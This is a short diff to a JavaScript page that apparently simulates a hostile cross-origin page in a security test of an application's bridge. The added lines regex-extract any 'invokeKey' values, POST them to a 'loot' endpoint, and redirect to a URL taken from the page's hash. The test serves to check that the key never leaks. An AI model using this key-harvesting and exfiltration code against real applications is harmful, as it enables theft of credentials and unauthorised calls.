@@ -1,5 +1,6 @@
 // A page of another origin in the application's window: it looks for the
-// key in everything the bridge could reveal, then calls.
+// key in everything the bridge could reveal, calls, sends home what looks
+// like a key, and goes back to the application's page.
 "use strict";
 
 async function main() {
@@ -22,14 +23,14 @@ async function main() {
   }
   const sources = internals === undefined ? [] :
     Object.values(internals).filter((v) => typeof v === "function").map((f) => Function.prototype.toString.call(f));
-  await report("other_page", {
-    bridge: typeof internals,
-    calls,
-    // Everything that passed through the page's own functions: the key
-    // must be in none of it.
-    seen: window.captured.filter((text) => !text.includes('"kind"')).concat(posted, sources),
-  });
-  await report("done", {});
+  // Everything that passed through the page's own functions: the key must
+  // be in none of it.
+  const seen = window.captured.filter((text) => !text.includes('"kind"')).concat(posted, sources);
+  await report("other_page", {bridge: typeof internals, calls, seen});
+  // Whatever looks like a key goes home, for this origin's frames.
+  const keys = seen.flatMap((text) => [...text.matchAll(/"invokeKey":"([^"]*)"/g)].map((match) => match[1]));
+  await fetch("loot", {method: "POST", body: JSON.stringify({keys})});
+  location.assign(decodeURIComponent(location.hash.slice(1)));
 }
 
 main().catch((error) => report("error", {message: String(error)}));
